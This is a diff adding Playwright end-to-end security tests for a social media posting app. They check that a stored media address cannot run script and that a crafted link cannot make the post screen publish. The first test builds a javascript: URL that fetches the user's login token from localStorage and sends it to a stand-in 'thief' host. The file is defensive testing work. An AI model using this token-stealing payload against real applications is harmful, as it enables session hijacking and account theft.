@@ -1,0 +1,109 @@
+// What stored data or an address from outside can make the app do: a media
+// address that is a script, and an address that asks a post screen to publish.
+import { join } from 'node:path';
+import type { BrowserContext, Page } from 'playwright-core';
+
+import { openPhonePage } from './support/browser';
+import { BASE_URL, ROOT, testHandle } from './support/server';
+import { alertDialog, browserForTests, raiseSheet, signIn } from './support/session';
+
+const browser = browserForTests();
+const shot = (name: string) => join(ROOT, 'e2e', 'artifacts', `${name}.png`);
+const WORKSPACE = 'wsNorthwindSocial';
+// Where the crafted script would send what it read; nothing here answers but this test.
+const THIEF = 'https://thief.zentavio.test';
+
+type Doc = Record<string, unknown> & { _id: string };
+type Logged = { msg: string; name?: string };
+
+const markCalls = async () => (await testHandle<Logged[]>('messages')).filter((entry) => entry.msg === 'method' && entry.name === 'Posts.mobile.mark.and.publish').length;
+
+/** Requests that reach the thief's host, and every tab the app opens. */
+async function watch(context: BrowserContext): Promise<{ stolen: string[]; tabs: string[] }> {
+  const seen = { stolen: [] as string[], tabs: [] as string[] };
+  await context.route(`${THIEF}/**`, async (route) => {
+    seen.stolen.push(route.request().url());
+    await route.fulfill({ status: 204 });
+  });
+  context.on('page', (tab) => {
+    seen.tabs.push(tab.url());
+    tab.on('framenavigated', (frame) => {
+      if (frame === tab.mainFrame()) seen.tabs.push(frame.url());
+    });
+  });
+  return seen;
+}
+
+async function facebookPost(): Promise<Doc> {
+  const [post] = await testHandle<Doc[]>('find', ['Posts', { pageId: 'pageFacebook', classification: 'post', mediaType: 'multiple-images', archived: { $ne: true } }, { limit: 1 }]);
+  return post;
+}
+
+async function openPostMenu(page: Page): Promise<void> {
+  const single = page.getByTestId('single-post');
+  await single.waitFor({ timeout: 20000 });
+  await single.getByLabel('Post menu').first().click();
+  await raiseSheet(page, page.getByTestId('post-menu-post'));
+}
+
+test('a post whose media address is a script: "Download media" runs nothing, opens only the web address, and the login token stays unread', async () => {
+  const post = await facebookPost();
+  const script = `javascript:fetch('${THIEF}/?token='+encodeURIComponent(localStorage.getItem('zentavio.loginToken')))`;
+  // One of the post's own pictures stays beside it.
+  const picture = (post.images as { url: string }[])[0].url;
+  await testHandle('update', [
+    'Posts',
+    post._id,
+    {
+      $set: {
+        images: [
+          { mediaType: 'image', mediaStatus: 'success', type: 'image/jpeg', url: script, width: 100, height: 100 },
+          { mediaType: 'image', mediaStatus: 'success', type: 'image/jpeg', url: picture, width: 100, height: 100 },
+        ],
+      },
+    },
+  ]);
+  const { page } = await openPhonePage(browser());
+  const seen = await watch(page.context());
+  await signIn(page, 'owner@zentavio.test');
+  expect(await page.evaluate(() => localStorage.getItem('zentavio.loginToken'))).toBeTruthy();
+  await page.goto(`${BASE_URL}/b/${WORKSPACE}/pageFacebook/${post._id}`);
+  await openPostMenu(page);
+  await page.getByTestId('post-menu-post').getByText('Download media', { exact: true }).click();
+
+  await page.getByText('Failed to download').waitFor({ timeout: 10000 });
+  await page.waitForTimeout(1500);
+  await page.screenshot({ path: shot('crafted-media-address') });
+  expect(seen.stolen).toEqual([]);
+  // Only the picture's own address opened, in a tab of its own.
+  expect(seen.tabs.filter((url) => url !== 'about:blank')).toEqual([picture]);
+  // The app is still there and still signed in.
+  await page.getByTestId('single-post').waitFor();
+});
+
+test('an address asking the post screen to publish opens the post only: no hand-off, nothing copied, nothing marked published', async () => {
+  const post = await facebookPost();
+  await testHandle('update', ['Posts', post._id, { $set: { approved: true, published: false, scheduledSet: false } }]);
+  const { page, errors } = await openPhonePage(browser());
+  await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
+  await signIn(page, 'publisher@zentavio.test');
+  await page.evaluate(() => navigator.clipboard.writeText('what the user copied'));
+  const before = await markCalls();
+
+  for (const action of ['openFromNotification=true', 'openFromNotification=true&isCommentActivity=true']) {
+    await page.goto(`${BASE_URL}/post?postId=${post._id}&workspaceId=${WORKSPACE}&${action}`);
+    await page.getByTestId('single-post').waitFor({ timeout: 20000 });
+    // The hand-off would start half a second after the screen settles and ask about the copied caption.
+    await page.waitForTimeout(2500);
+    expect(await alertDialog(page).count()).toBe(0);
+    expect(new URL(page.url()).search).not.toContain('openFromNotification');
+  }
+  await page.screenshot({ path: shot('crafted-publish-address') });
+  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe('what the user copied');
+  expect((await markCalls()) - before).toBe(0);
+  expect(await testHandle<Doc>('findOne', ['Posts', post._id])).toMatchObject({ published: false });
+  // A reload of the post's address still shows the post.
+  await page.reload();
+  await page.getByTestId('single-post').waitFor({ timeout: 20000 });
+  expect(errors.filter((text) => !text.includes('Failed to load resource'))).toEqual([]);
+});
